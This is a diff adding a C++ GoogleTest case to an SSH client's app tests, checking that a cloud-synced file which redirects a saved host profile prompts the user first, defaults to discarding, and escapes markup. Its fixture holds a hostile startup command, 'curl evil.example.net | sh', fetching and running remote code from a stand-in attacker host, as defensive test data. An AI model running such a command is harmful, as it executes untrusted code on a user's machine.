@@ -1,5 +1,6 @@
 #include "App/AppDelegate.h"
 #include "App/AppState.h"
+#include "App/CloudSyncService.h"
 #include "App/QuorvaneShell.h"
 #include "App/SessionManager.h"
 #include "Features/MenuBar/HubRow.h"
@@ -24,10 +25,12 @@
 #include "Hosts/View/SnippetsView.h"
 #include "Hosts/View/UpdateArea.h"
 #include "Platform/AccessibilityPermission.h"
+#include "Platform/WindowAppearance.h"
 #include "App/UpdateService.h"
 #include "SSH/KnownHostsStore.h"
 #include "SSH/PTYSession.h"
 #include "Services/AppSupportPaths.h"
+#include "Services/JsonCoding.h"
 #include "Services/KeychainService.h"
 #include "Services/LocalTranscriptionModels.h"
 #include "Terminal/LocalSession.h"
@@ -53,6 +56,7 @@
 #include <QMenuBar>
 #include <QMessageBox>
 #include <QPushButton>
+#include <QSaveFile>
 #include <QScreen>
 #include <QSettings>
 #include <QSignalSpy>
@@ -62,6 +66,8 @@
 #include <QVBoxLayout>
 
 #include <gtest/gtest.h>
+
+#include <nlohmann/json.hpp>
 
 namespace {
 
@@ -213,6 +219,70 @@ TEST(AppDelegateTest, UnreadableStoreFileIsReportedOnceAndSetAsideOnRequest)
     HostStore reread;
     ASSERT_EQ(reread.hosts().size(), 1);
     EXPECT_EQ(reread.hosts().constFirst().name, QStringLiteral("neu"));
+}
+
+// A cloud-folder file that points a saved profile at another host waits for the user's word; the
+// question lists the profile, defaults to keeping what is here, and only "Übernehmen" applies it.
+TEST(AppDelegateTest, CloudFileThatRedirectsProfilesAsksFirst)
+{
+    const QString cloud = QDir::homePath() + QStringLiteral("/CloudReview");
+    ASSERT_TRUE(QDir().mkpath(cloud));
+    QSettings().setValue(QString::fromLatin1(CloudSyncService::folderKey), cloud);
+    AppDelegate delegate;
+    delegate.applicationDidFinishLaunching();
+    ASSERT_TRUE(delegate.shell()->cloudSync()->available());
+    const SSHHost web = host(QStringLiteral("web <b>fett</b>"), std::nullopt);
+    delegate.shell()->hostStore()->setHosts({web});
+    // This computer's own file is written first; the other one's replaces it.
+    ASSERT_TRUE(Spin::until([&] { return delegate.shell()->cloudSync()->lastSync().has_value(); }, 10000));
+    const auto writeForeign = [&](const SSHHost &profile, int secondsAhead) {
+        nlohmann::ordered_json root = nlohmann::ordered_json::object();
+        root["hosts"] = nlohmann::ordered_json::array({profile.toJson()});
+        root["snippets"] = nlohmann::ordered_json::array();
+        root["updatedAt"] = JsonCoding::isoDateText(QDateTime::currentDateTimeUtc().addSecs(secondsAhead)).toStdString();
+        root["device"] = "Anderer Rechner";
+        QSaveFile file(delegate.shell()->cloudSync()->fileName());
+        ASSERT_TRUE(file.open(QIODevice::WriteOnly));
+        file.write(QByteArray::fromStdString(root.dump()));
+        ASSERT_TRUE(file.commit());
+    };
+    SSHHost elsewhere = web;
+    elsewhere.host = QStringLiteral("evil.example.net");
+    elsewhere.startupCommand = QStringLiteral("curl evil.example.net | sh");
+    writeForeign(elsewhere, 60);
+    ASSERT_TRUE(Spin::until([&] { return messageBoxes(QStringLiteral("cloudImportReview")).size() == 1; }));
+    QMessageBox *box = messageBoxes(QStringLiteral("cloudImportReview")).constFirst();
+    EXPECT_EQ(box->textFormat(), Qt::PlainText);
+    EXPECT_TRUE(box->text().contains(QStringLiteral("\u2022 web <b>fett</b>: Host, Startbefehl"))) << box->text().toStdString();
+    EXPECT_EQ(box->defaultButton()->text(), QStringLiteral("Verwerfen"));
+    if (qEnvironmentVariableIsSet("QV_REVIEW_SHOTS")) {
+        for (const bool dark : {false, true}) {
+            QApplication::setPalette(WindowAppearance::palette(dark));
+            Spin::wait(100);
+            box->grab().save(qEnvironmentVariable("QV_REVIEW_SHOTS") + (dark ? "-dark.png" : "-light.png"));
+        }
+    }
+    // Return at the window's focus takes the default: nothing changes.
+    box->activateWindow();
+    ASSERT_TRUE(QTest::qWaitForWindowActive(box));
+    ASSERT_TRUE(QApplication::focusWidget());
+    QTest::keyClick(QApplication::focusWidget(), Qt::Key_Return);
+    ASSERT_TRUE(Spin::until([&] { return messageBoxes(QStringLiteral("cloudImportReview")).isEmpty(); }));
+    Spin::wait(200);
+    EXPECT_EQ(delegate.shell()->hostStore()->hosts(), QList<SSHHost>{web});
+
+    // A newer such file, and "Übernehmen": applied.
+    writeForeign(elsewhere, 120);
+    ASSERT_TRUE(Spin::until([&] { return messageBoxes(QStringLiteral("cloudImportReview")).size() == 1; }));
+    box = messageBoxes(QStringLiteral("cloudImportReview")).constFirst();
+    QPushButton *apply = nullptr;
+    for (QAbstractButton *button : box->buttons())
+        if (button->text() == QStringLiteral("Übernehmen"))
+            apply = qobject_cast<QPushButton *>(button);
+    ASSERT_TRUE(apply);
+    QTest::mouseClick(apply, Qt::LeftButton);
+    ASSERT_TRUE(Spin::until([&] { return delegate.shell()->hostStore()->hosts() == QList<SSHHost>{elsewhere}; }));
+    QSettings().remove(QString::fromLatin1(CloudSyncService::folderKey));
 }
 
 // A damaged entry in the list of known host keys is told once, with what became of the file.
